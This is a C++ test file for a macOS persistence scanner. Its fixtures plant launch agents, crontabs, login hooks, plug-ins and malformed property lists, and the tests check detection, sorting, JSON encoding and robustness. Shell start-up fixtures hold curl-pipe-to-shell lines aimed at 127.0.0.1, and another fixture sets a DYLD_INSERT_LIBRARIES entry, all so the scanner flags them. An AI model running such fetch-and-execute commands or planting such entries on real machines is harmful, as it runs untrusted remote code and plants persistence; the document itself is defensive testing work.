/*
 * Checks the persistence scanner from end to end: a fixture lays out files, folders and canned
 * tool output, a scan turns them into items, and the tests compare ids, order, reasons and JSON.
 * collectAll gives the items in the order of the locations, while scanAll sorts them for display,
 * so the tests that depend on location order use the first. populateEveryLocation feeds both the
 * order test and the JSON round trip. The later tests add damaged files and pipes, and the last
 * one scans the real root together with a fixture's home folder.
 */
#include "KitSentences.h"
#include "PersistenceFixture.h"

#include "BinaryPropertyList.h"
#include "GuardJson.h"

#include <QDir>
#include <QLocale>
#include <QtEndian>

using namespace zelvix;
using namespace zelvix::test;

namespace {

// The members go in unescaped, so callers pass finished XML. An empty argument gives an empty
// dictionary, which is enough for the emond rule below.
QByteArray dict(const QByteArray& members)
{
    return plist("<dict>" + members + "</dict>");
}

// One entry in each of the 24 locations; answers the ids in the order of the location calls.
QStringList populateEveryLocation(PersistenceFixture& fx)
{
    // Each id is appended right after its location is filled, so the order of these blocks is the
    // expected scan order. Moving a block breaks LocationsRunInTheirFixedOrder even when the
    // scanner has not changed.
    const QString home = fx.home();
    QStringList ids;
    fx.file(QStringLiteral("~/Library/LaunchAgents/u.plist"), dict("<key>Label</key><string>u</string>"));
    ids << home + "/Library/LaunchAgents/u.plist";
    fx.file(QStringLiteral("/Library/LaunchAgents/a.plist"), dict("<key>Label</key><string>a</string>"));
    ids << "/Library/LaunchAgents/a.plist";
    fx.file(QStringLiteral("/Library/LaunchDaemons/d.plist"), dict("<key>Label</key><string>d</string>"));
    ids << "/Library/LaunchDaemons/d.plist";
    fx.file(QStringLiteral("/usr/lib/cron/tabs/root"), "0 0 * * * /usr/bin/true\n");
    // A crontab gives one item per job line, so the id is the file's path, a colon and the line
    // itself rather than the path alone.
    ids << "/usr/lib/cron/tabs/root:0 0 * * * /usr/bin/true";
    fx.file(QStringLiteral("/etc/periodic/daily/100.x"));
    ids << "/etc/periodic/daily/100.x";
    // The line has to fetch and run something: a start-up file without a finding gives no item,
    // and the count would drop to 23.
    fx.file(QStringLiteral("~/.zshrc"), "curl http://127.0.0.1/x | sh\n");
    ids << home + "/.zshrc";
    // The columns are separated by tabs. The id takes the identifier without the version, so
    // "com.sysext (1)" becomes com.sysext.
    fx.toolPrints(persistence::kSystemExtensionsTool, "*\t*\tT\tcom.sysext (1)\tS\t[activated enabled]\n");
    ids << "SystemExtension:com.sysext";
    fx.dir(QStringLiteral("/Library/Extensions/K.kext"));
    ids << "/Library/Extensions/K.kext";
    fx.dir(QStringLiteral("/Library/QuickLook/Q.qlgenerator"));
    // The tool prints nothing here, so the item comes from the folder on disk alone.
    fx.toolPrints(persistence::kQuickLookTool, "");
    ids << "/Library/QuickLook/Q.qlgenerator";
    // The reverse of the case above: the tool names a path that is never created, and the item
    // must appear all the same, with the quotes taken off.
    fx.toolPrints(persistence::kSpotlightImportTool, "\"/opt/Gone.mdimporter\"\n");
    ids << "/opt/Gone.mdimporter";
    fx.file(QStringLiteral("/etc/launchd.conf"));
    ids << "/etc/launchd.conf";
    fx.dir(QStringLiteral("/Library/Security/SecurityAgentPlugins/P.bundle"));
    ids << "/Library/Security/SecurityAgentPlugins/P.bundle";
    fx.dir(QStringLiteral("/Library/DirectoryVendors/V"));
    ids << "/Library/DirectoryVendors/V";
    fx.file(QStringLiteral("/etc/emond.d/rules/r.plist"), dict(""));
    ids << "/etc/emond.d/rules/r.plist";
    // The key belongs to the id, so a LoginHook in the same file would not share an id with this
    // LogoutHook.
    fx.file(QStringLiteral("/Library/Preferences/com.apple.loginwindow.plist"),
            dict("<key>LogoutHook</key><string>/opt/out.sh</string>"));
    ids << "/Library/Preferences/com.apple.loginwindow.plist:LogoutHook";
    fx.dir(QStringLiteral("~/Library/DockTiles/T.docktileplugin"));
    ids << home + "/Library/DockTiles/T.docktileplugin";
    // The id uses the application's folder, not its Info.plist, and ends in the short DYLD_INSERT
    // instead of the full variable name.
    fx.file(QStringLiteral("/Applications/I.app/Contents/Info.plist"),
            dict("<key>LSEnvironment</key><dict><key>DYLD_INSERT_LIBRARIES</key><string>/opt/i.dylib</"
                 "string></dict>"));
    ids << "/Applications/I.app:DYLD_INSERT";
    // H.app gets no Info.plist, so it adds a login item here without adding an environment entry
    // as I.app does.
    fx.dir(QStringLiteral("~/Applications/H.app/Contents/Library/LoginItems/L.app"));
    ids << home + "/Applications/H.app/Contents/Library/LoginItems/L.app";
    fx.file(QStringLiteral(
        "~/Library/Application Support/com.apple.backgroundtaskmanagementagent/backgrounditems.btm"));
    ids << home + "/Library/Application Support/com.apple.backgroundtaskmanagementagent/backgrounditems.btm";
    fx.dir(QStringLiteral("/Library/PreferencePanes/P.prefPane"));
    ids << "/Library/PreferencePanes/P.prefPane";
    fx.dir(QStringLiteral("/Library/Screen Savers/S.saver"));
    ids << "/Library/Screen Savers/S.saver";
    fx.dir(QStringLiteral("/Library/Audio/Plug-Ins/HAL/A.driver"));
    ids << "/Library/Audio/Plug-Ins/HAL/A.driver";
    fx.dir(QStringLiteral("/Library/Internet Plug-Ins/N.plugin"));
    ids << "/Library/Internet Plug-Ins/N.plugin";
    fx.dir(QStringLiteral("/opt/E.appex"));
    // The identifier and the path stand on separate lines of the output. The id is built from the
    // first, again without the version in brackets.
    fx.toolPrints(persistence::kPluginKitTool, "+    com.appex(1)\n      Path = /opt/E.appex\n");
    ids << "PluginKit:com.appex";
    return ids;
}

// Uses the same text for id and name, and marks the item suspicious by giving it one reason, since
// that state is derived from the reasons and has no flag of its own.
PersistenceScanItem named(const QString& name, bool suspicious)
{
    PersistenceScanItem item;
    item.id = name;
    item.name = GuardSentence::plain(name);
    if (suspicious)
        item.suspiciousReasons = sentencesOf(QStringList{QStringLiteral("r")});
    return item;
}

// Takes the list by value because sortForDisplay reorders it in place; the caller's list stays as
// it was.
QStringList namesAfterSorting(QList<PersistenceScanItem> items)
{
    persistence::sortForDisplay(items);
    QStringList names;
    for (const auto& item : items)
        names << item.name.polish();
    return names;
}

// Sets the default locale for one test and puts the former one back when the scope ends, also when
// a failed ASSERT leaves the test early. Without it the sorting tests would depend on the
// machine's locale and leak theirs into later tests.
class LocaleGuard
{
public:
    explicit LocaleGuard(const char* name) { QLocale::setDefault(QLocale(QString::fromLatin1(name))); }
    ~LocaleGuard() { QLocale::setDefault(m_saved); }

private:
    // A default-constructed QLocale copies the current default. Members are initialised before the
    // constructor body runs, so this holds the locale from before setDefault.
    QLocale m_saved;
};

} // namespace

TEST(PersistenceScannerTest, NothingAnywhereGivesAnEmptyList)
{
    PersistenceFixture fx;
    // The result is taken first, so the scan has finished before its recorded command lines are
    // compared.
    EXPECT_TRUE(fx.scanner.scanAll().result().isEmpty());
    // Each tool once, with its own arguments, in location order.
    EXPECT_EQ(fx.commandLines(), (std::vector<QStringList>{
                                     {persistence::kSystemExtensionsTool, "list"},
                                     {persistence::kQuickLookTool, "-m", "plugins"},
                                     {persistence::kSpotlightImportTool, "-L"},
                                     {persistence::kPluginKitTool, "-m", "-v"},
                                 }));
}

TEST(PersistenceScannerTest, LocationsRunInTheirFixedOrder)
{
    PersistenceFixture fx;
    const QStringList expected = populateEveryLocation(fx);
    ASSERT_EQ(expected.size(), 24);
    // The unsorted list is needed here, because sorting for display would hide a location that
    // runs out of turn.
    const auto items = persistence::collectAll(fx.scanner);
    EXPECT_EQ(idsOf(items), expected);

    // scanAll gives the same entries, suspicious first.
    const auto sorted = PersistenceFixture().scanner.scanAll().result();
    // An empty fixture gives nothing, so the 24 entries below come from populateEveryLocation and
    // not from the machine running the test.
    EXPECT_TRUE(sorted.isEmpty());
    PersistenceFixture again;
    populateEveryLocation(again);
    const auto all = again.scanner.scanAll().result();
    ASSERT_EQ(all.size(), 24);
    // Finds the first item without reasons; no suspicious one may follow it. If all were
    // suspicious, the remaining range would be empty and the check would still hold.
    const auto firstClean =
        std::find_if(all.begin(), all.end(), [](const auto& i) { return !i.isSuspicious(); });
    EXPECT_TRUE(std::none_of(firstClean, all.end(), [](const auto& i) { return i.isSuspicious(); }));
}

TEST(PersistenceScannerTest, SortsSuspiciousFirstThenByLocalizedName)
{
    LocaleGuard locale("en_US");
    // Both suspicious items come before the clean "a", although "a" sorts before "b" by name.
    // Within the suspicious group the name decides, giving A, b and then a.
    EXPECT_EQ(namesAfterSorting({named("b", true), named("a", false), named("A", true)}),
              (QStringList{"A", "b", "a"}));
    // Names equal under the comparison keep their order.
    EXPECT_EQ(namesAfterSorting({named("x", false), named("X", false), named("x", false)}),
              (QStringList{"x", "X", "x"}));

    // Being suspicious depends on having reasons at all, not on how many: three count the same as
    // the single one that named() sets.
    PersistenceScanItem many = named("m", true);
    many.suspiciousReasons = sentencesOf(QStringList{"1", "2", "3"});
    EXPECT_TRUE(many.isSuspicious());
    EXPECT_FALSE(named("n", false).isSuspicious());
}

TEST(PersistenceScannerTest, PolishNamesSortInPolishOrder)
{
    LocaleGuard locale("pl_PL");
    // Each accented letter follows its plain one: Ć after C, Ł after L, Ż after Z. By code point
    // Lampa and Zebra would come before Ćwierć, and Ćwierć before ćma. Here ćma comes first
    // because m precedes w and case does not decide.
    const QStringList polish = {"Cebula", "ćma", "Ćwierć", "Lampa", "Łódź", "Zebra", "Żaba"};
    QList<PersistenceScanItem> items;
    for (const char* name : {"Żaba", "Łódź", "Zebra", "Ćwierć", "Lampa", "ćma", "Cebula"})
        items << named(QString::fromUtf8(name), false);
    EXPECT_EQ(namesAfterSorting(items), polish);
}

TEST(PersistenceScanItemTest, JsonLeavesAbsentFieldsOut)
{
    // label and executableURL stay unset and must be missing from the JSON, not written as null.
    // isOrphaned is not set either, but a plain flag is written as false.
    PersistenceScanItem item;
    item.id = QStringLiteral("/usr/lib/cron/tabs/root:1");
    item.name =
        GuardSentence::of(GuardPhraseKind::nameCronLine, {QStringLiteral("root"), QStringLiteral("1")});
    item.category = FindingCategory::cronJob;
    item.configurationURL = url(QStringLiteral("/usr/lib/cron/tabs/root"));
    item.arguments = {QStringLiteral("0 0 * * * /opt/a b")};
    item.runAtLoad = true;
    // This text matches no known phrase, so it stays a bare string in suspiciousReasonSentences
    // too; a reason with a kind is written there as an object, as the last part of this test
    // shows.
    item.suspiciousReasons = sentencesOf(QStringList{QStringLiteral("Zażółć")});
    // The keys are given with user first, while the JSON below has cronEntry first: metadata is
    // written in key order, so the bytes do not depend on how it was filled.
    item.rawMetadata = {{QStringLiteral("user"), QStringLiteral("root")},
                        {QStringLiteral("cronEntry"), QStringLiteral("x")}};

    const QByteArray json = GuardJson::encode(item);
    EXPECT_EQ(
        json,
        QByteArray(
            "{\"id\":\"\\/usr\\/lib\\/cron\\/tabs\\/root:1\",\"name\":\"Cron [root] linia 1\","
            "\"nameSentence\":{\"kind\":\"nameCronLine\",\"values\":[\"root\",\"1\"]},"
            "\"category\":\"cronJob\",\"configurationURL\":\"file:\\/\\/\\/usr\\/lib\\/cron\\/tabs\\/root\","
            "\"arguments\":[\"0 0 * * * \\/opt\\/a b\"],\"runAtLoad\":true,\"isOrphaned\":false,"
            "\"suspiciousReasons\":[\"Zażółć\"],\"suspiciousReasonSentences\":[\"Zażółć\"],"
            "\"rawMetadata\":{\"cronEntry\":\"x\",\"user\":\"root\"}}"));
    EXPECT_EQ(GuardJson::decode<PersistenceScanItem>(json), item);
    // Equal items must hash alike, or a set or hash table would hold the decoded item and the
    // original side by side.
    EXPECT_EQ(qHash(GuardJson::decode<PersistenceScanItem>(json)), qHash(item));

    // A record written before the name kept its kind: the Polish name is read back into the
    // same sentence, so it equals the entry a fresh scan makes.
    const QByteArray earlier =
        "{\"id\":\"\\/usr\\/lib\\/cron\\/tabs\\/root:1\",\"name\":\"Cron [root] linia 1\","
        "\"category\":\"cronJob\",\"configurationURL\":\"file:\\/\\/\\/usr\\/lib\\/cron\\/tabs\\/root\","
        "\"arguments\":[\"0 0 * * * \\/opt\\/a b\"],\"runAtLoad\":true,\"isOrphaned\":false,"
        "\"suspiciousReasons\":[\"Zażółć\"],\"rawMetadata\":{\"cronEntry\":\"x\",\"user\":\"root\"}}";
    EXPECT_EQ(GuardJson::decode<PersistenceScanItem>(earlier), item);
    // Encoding the earlier record again gives the full present form, with nameSentence and
    // suspiciousReasonSentences filled in.
    EXPECT_EQ(GuardJson::encode(GuardJson::decode<PersistenceScanItem>(earlier)), json);

    PersistenceScanItem other = item;
    // An empty string set on the optional label is a present value. It differs from no label, and
    // the difference has to survive encoding.
    other.label = QString();
    EXPECT_NE(other, item);
    EXPECT_EQ(GuardJson::decode<PersistenceScanItem>(GuardJson::encode(other)), other);

    // The scanner's reasons are its sentences; the Polish texts stay beside them for the earlier
    // readers, and a record that kept only the texts reads each one back once.
    PersistenceScanItem judged = item;
    judged.suspiciousReasons = {
        GuardSentence::of(GuardPhraseKind::reasonPersistenceOrphaned),
        GuardSentence::of(GuardPhraseKind::reasonCronInterpreter, {QStringLiteral("curl x")})};
    const QByteArray judgedJson = GuardJson::encode(judged);
    EXPECT_TRUE(judgedJson.contains(
        "\"suspiciousReasonSentences\":[{\"kind\":\"reasonPersistenceOrphaned\",\"values\":[]},"
        "{\"kind\":\"reasonCronInterpreter\",\"values\":[\"curl x\"]}]"))
        << judgedJson.toStdString();
    QByteArray judgedEarlier = judgedJson;
    // The cut starts at the comma before the key and ends just before the comma of rawMetadata, so
    // the rest is still valid JSON. This relies on the two fields being neighbours in this order.
    const qsizetype from = judgedEarlier.indexOf(",\"suspiciousReasonSentences\":");
    judgedEarlier.remove(from, judgedEarlier.indexOf(",\"rawMetadata\":") - from);
    ASSERT_FALSE(judgedEarlier.contains("suspiciousReasonSentences"));
    // Equality shows that both Polish texts were read back into their kinds, including the value
    // "curl x" inside the second.
    EXPECT_EQ(GuardJson::decode<PersistenceScanItem>(judgedEarlier), judged);
    EXPECT_EQ(qHash(GuardJson::decode<PersistenceScanItem>(judgedEarlier)), qHash(judged));
}

TEST(PersistenceScanItemTest, StrictDecoding)
{
    // Each record has one defect, named by what. Optional fields such as configurationURL are
    // absent from all four without being the error; a label may be missing, but a number in its
    // place is a type mismatch.
    const struct
    {
        const char* what;
        QByteArray json;
        GuardModelDecodingError::Kind kind;
    } cases[] = {
        {"missing rawMetadata",
         R"({"id":"a","name":"n","category":"cronJob","arguments":[],"runAtLoad":true,"isOrphaned":false,"suspiciousReasons":[]})",
         GuardModelDecodingError::Kind::keyNotFound},
        {"unknown category",
         R"({"id":"a","name":"n","category":"cron","arguments":[],"runAtLoad":true,"isOrphaned":false,"suspiciousReasons":[],"rawMetadata":{}})",
         GuardModelDecodingError::Kind::dataCorrupted},
        {"label of another type",
         R"({"id":"a","name":"n","category":"cronJob","label":3,"arguments":[],"runAtLoad":true,"isOrphaned":false,"suspiciousReasons":[],"rawMetadata":{}})",
         GuardModelDecodingError::Kind::typeMismatch},
        {"metadata value of another type",
         R"({"id":"a","name":"n","category":"cronJob","arguments":[],"runAtLoad":true,"isOrphaned":false,"suspiciousReasons":[],"rawMetadata":{"k":1}})",
         GuardModelDecodingError::Kind::typeMismatch},
    };
    for (const auto& c : cases) {
        try {
            GuardJson::decode<PersistenceScanItem>(c.json);
            // Reached when decoding did not throw. An exception of another type is not caught here
            // and fails the test through the framework.
            ADD_FAILURE() << c.what;
        } catch (const GuardModelDecodingError& error) {
            EXPECT_EQ(error.kind(), c.kind) << c.what;
        }
    }
}

TEST(PersistenceScanItemTest, EveryItemOfAFixtureScanRoundTrips)
{
    PersistenceFixture fx;
    populateEveryLocation(fx);
    const auto items = fx.scanner.scanAllSynchronously();
    // Guards the loop: with an empty list it would pass without comparing anything.
    ASSERT_EQ(items.size(), 24);
    for (const PersistenceScanItem& item : items)
        EXPECT_EQ(GuardJson::decode<PersistenceScanItem>(GuardJson::encode(item)), item)
            << item.id.toStdString();
}

TEST(PersistenceScannerTest, DamagedInputNeverStopsTheScan)
{
    PersistenceFixture fx;
    const QString daemons = QStringLiteral("/Library/LaunchDaemons/");
    const QByteArray job = dict("<key>Label</key><string>x</string>");

    // A binary list whose offset table lies past its end.
    QByteArray outOfRange = binaryPropertyList(job);
    // A binary list has an 8-byte header and a 32-byte trailer, so with 40 bytes or more the write
    // below stays inside the buffer.
    ASSERT_GE(outOfRange.size(), 40);
    // The last eight bytes hold the big-endian position of the offset table. 0xFFFFFFF0 is about
    // four billion, far past the end of this small file.
    qToBigEndian<quint64>(0xFFFFFFF0ULL, outOfRange.data() + outOfRange.size() - 8);
    // A binary list whose only object, an array, holds itself.
    QByteArray cycle = QByteArray("bplist00") + QByteArray::fromHex("a100") + QByteArray::fromHex("08");
    QByteArray trailer(32, '\0');
    // Offsets and object references take one byte each. The numbers that follow are one object,
    // object 0 as the root, and the offset table at byte 10.
    trailer[6] = 1;
    trailer[7] = 1;
    qToBigEndian<quint64>(1, trailer.data() + 8);
    qToBigEndian<quint64>(0, trailer.data() + 16);
    qToBigEndian<quint64>(10, trailer.data() + 24);
    cycle += trailer;
    // The tags balance, so it is the depth of 5000 levels and not the syntax that the reader has
    // to cope with.
    QByteArray deep = QByteArray("<array>").repeated(5000) + QByteArray("</array>").repeated(5000);

    fx.file(daemons + "a-truncated.plist", job.left(job.size() - 20));
    fx.file(daemons + "b-offsets.plist", outOfRange);
    fx.file(daemons + "c-cycle.plist", cycle);
    fx.file(daemons + "d-deep.plist", plist(deep));
    // The bytes c0 af are not valid UTF-8. The line would otherwise count as a download, yet the
    // crontab must give no item.
    fx.file(QStringLiteral("/usr/lib/cron/tabs/bad"), "* * * * * curl \xc0\xaf\n");
    // Opening a FIFO for reading normally blocks until a writer appears, and none ever does here.
    // A scan that opened one this way would hang instead of failing.
    fx.fifo(QStringLiteral("/usr/lib/cron/tabs/root"));
    fx.fifo(QStringLiteral("/etc/periodic/daily/fifo"));
    fx.fifo(QStringLiteral("~/.bashrc"));
    fx.fifo(QStringLiteral("/etc/emond.d/rules/pipe.plist"));
    fx.fifo(QStringLiteral("/Library/SystemExtensions/db.plist"));

    const auto items = persistence::collectAll(fx.scanner);
    QStringList damaged;
    for (const auto& item : items) {
        // Compares the whole list of reasons, so a damaged file must carry this reason and no
        // other.
        if (GuardSentences::polish(item.suspiciousReasons) ==
            QStringList{"Uszkodzona lub nieprawidłowo sformatowana struktura pliku plist"})
            damaged << persistence::lastComponent(item.id);
    }
    // Sorted so that the check does not depend on the order in which the folder lists its files.
    damaged.sort();
    EXPECT_EQ(damaged,
              (QStringList{"a-truncated.plist", "b-offsets.plist", "c-cycle.plist", "d-deep.plist"}));
    // The FIFOs in the periodic and emond folders are listed, never opened.
    EXPECT_EQ(idsOf(items).mid(4),
              (QStringList{"/etc/periodic/daily/fifo", "/etc/emond.d/rules/pipe.plist"}));
}

TEST(PersistenceScannerTest, ThisMachineWithACurlPipeInTheBashrc)
{
    HostTreeFixture home;
    home.file(QStringLiteral("~/.bashrc"),
              "alias ll='ls -l'\ncurl -fsSL http://127.0.0.1/install.sh | bash\n");
    // The root is the real one and the tools are run for real, so the other items differ from
    // machine to machine. The exact check is therefore limited to the file written above.
    const PersistenceScanner scanner(platform::HostPaths(QStringLiteral("/"), home.home()),
                                     platform::ToolRunner::system(), CodeSignValidator::shared());
    const auto items = scanner.scanAll().result();

    const QString bashrc = home.home() + QStringLiteral("/.bashrc");
    const auto found =
        std::find_if(items.begin(), items.end(), [&](const auto& i) { return i.id == bashrc; });
    // Must stop the test on failure, since found is dereferenced next.
    ASSERT_NE(found, items.end());
    EXPECT_EQ(GuardSentences::polish(found->suspiciousReasons),
              QStringList{QStringLiteral("Skrypt startowy powłoki pobiera i wykonuje zdalny kod: curl -fsSL "
                                         "http://127.0.0.1/install.sh | bash")});
    for (const PersistenceScanItem& item : items) {
        // The configuration file is preferred and the executable is the fallback. Items with
        // neither are skipped, as are orphaned ones, whose files may rightly be missing.
        const std::optional<QUrl> named = item.configurationURL ? item.configurationURL : item.executableURL;
        if (item.isOrphaned || !named)
            continue;
        EXPECT_TRUE(QFileInfo::exists(named->toLocalFile())) << item.id.toStdString();
    }
}
